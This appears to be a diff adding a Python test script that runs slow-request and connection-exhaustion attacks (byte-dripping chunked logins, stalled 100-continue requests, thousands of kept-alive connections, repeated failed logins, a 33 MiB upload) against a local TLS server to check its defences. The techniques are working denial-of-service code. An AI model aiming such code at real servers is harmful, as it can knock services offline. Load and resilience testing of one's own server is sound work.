@@ -1,0 +1,138 @@
+#!/usr/bin/env python3
+"""One attack on a kivo server over TLS, from a loopback address of its own.
+
+    attack.py KIND PORT SECONDS [SOURCE...]
+
+Kinds: drip (chunked login bodies, a byte every 10 s), expect (logins that
+wait for 100 Continue and send nothing), refused-drip (a refused status
+request whose body drips), held (wrong logins, one at a time on each of many
+kept connections), budget (as many kept-alive connections as each source
+gets, one request a minute each), naive (a 33 MiB upload sent whole before
+the answer is read). Runs for SECONDS, then closes everything; prints what
+it saw on standard error.
+"""
+import asyncio
+import ssl
+import sys
+
+KIND, PORT, SECONDS = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
+SOURCES = sys.argv[4:] or ["127.0.0.2"]
+CTX = ssl.create_default_context()
+CTX.check_hostname = False
+CTX.verify_mode = ssl.CERT_NONE
+stats = {"opened": 0, "failed": 0, "answers": {}}
+
+
+async def connect(source):
+    try:
+        r, w = await asyncio.wait_for(
+            asyncio.open_connection("127.0.0.1", PORT, ssl=CTX, local_addr=(source, 0)), 15)
+        stats["opened"] += 1
+        return r, w
+    except Exception:
+        stats["failed"] += 1
+        return None, None
+
+
+def note(line):
+    status = line.split(b" ")[1].decode() if line.count(b" ") >= 1 else "?"
+    stats["answers"][status] = stats["answers"].get(status, 0) + 1
+
+
+async def read_answer(r):
+    head = await r.readuntil(b"\r\n\r\n")
+    note(head.split(b"\r\n")[0])
+    length = 0
+    for line in head.split(b"\r\n"):
+        if line.lower().startswith(b"content-length:"):
+            length = int(line.split(b":")[1])
+    if length:
+        await r.readexactly(length)
+
+
+async def drip(source, head, step):
+    r, w = await connect(source)
+    if not w:
+        return
+    try:
+        w.write(head)
+        while True:
+            await asyncio.sleep(step)
+            w.write(b"x")
+            await w.drain()
+    except Exception:
+        pass
+
+
+async def held(source):
+    body = b'{"password":"not-the-one"}'
+    req = (b"POST /auth/login HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n"
+           b"Content-Length: %d\r\n\r\n%s" % (len(body), body))
+    r, w = await connect(source)
+    while w:
+        try:
+            w.write(req)
+            await read_answer(r)
+        except Exception:
+            r, w = await connect(source)
+
+
+async def budget(source):
+    r, w = await connect(source)
+    if not w:
+        return
+    try:
+        while True:
+            w.write(b"GET /favicon.ico HTTP/1.1\r\nHost: x\r\n\r\n")
+            await read_answer(r)
+            await asyncio.sleep(60)
+    except Exception:
+        pass
+
+
+async def naive(source):
+    size = 33 << 20
+    r, w = await connect(source)
+    if not w:
+        return
+    try:
+        w.write(b"POST /api/licenses HTTP/1.1\r\nHost: x\r\n"
+                b"Content-Type: multipart/form-data; boundary=b\r\n"
+                b"Content-Length: %d\r\n\r\n" % size)
+        block = b"x" * (1 << 20)
+        for _ in range(33):
+            w.write(block)
+            await w.drain()
+        line = await r.readline()
+        note(line)
+    except Exception as e:
+        stats["answers"]["reset:" + type(e).__name__] = 1
+
+
+async def main():
+    tasks = []
+    if KIND == "drip":
+        head = (b"POST /auth/login HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n"
+                b"1000\r\n")
+        tasks = [drip(SOURCES[0], head, 10) for _ in range(80)]
+    elif KIND == "expect":
+        head = (b"POST /auth/login HTTP/1.1\r\nHost: x\r\nExpect: 100-continue\r\n"
+                b"Content-Length: 30\r\n\r\n")
+        tasks = [drip(SOURCES[0], head, 3600) for _ in range(80)]
+    elif KIND == "refused-drip":
+        head = b"POST /api/status HTTP/1.1\r\nHost: x\r\nContent-Length: 100000\r\n\r\n"
+        tasks = [drip(SOURCES[0], head, 10) for _ in range(80)]
+    elif KIND == "held":
+        tasks = [held(SOURCES[0]) for _ in range(1000)]
+    elif KIND == "budget":
+        tasks = [budget(s) for s in SOURCES for _ in range(1000)]
+    elif KIND == "naive":
+        tasks = [naive(SOURCES[0])]
+    running = [asyncio.ensure_future(t) for t in tasks]
+    await asyncio.wait(running, timeout=SECONDS)
+    for t in running:
+        t.cancel()
+    print(f"{KIND}: {stats}", file=sys.stderr)
+
+
+asyncio.run(main())
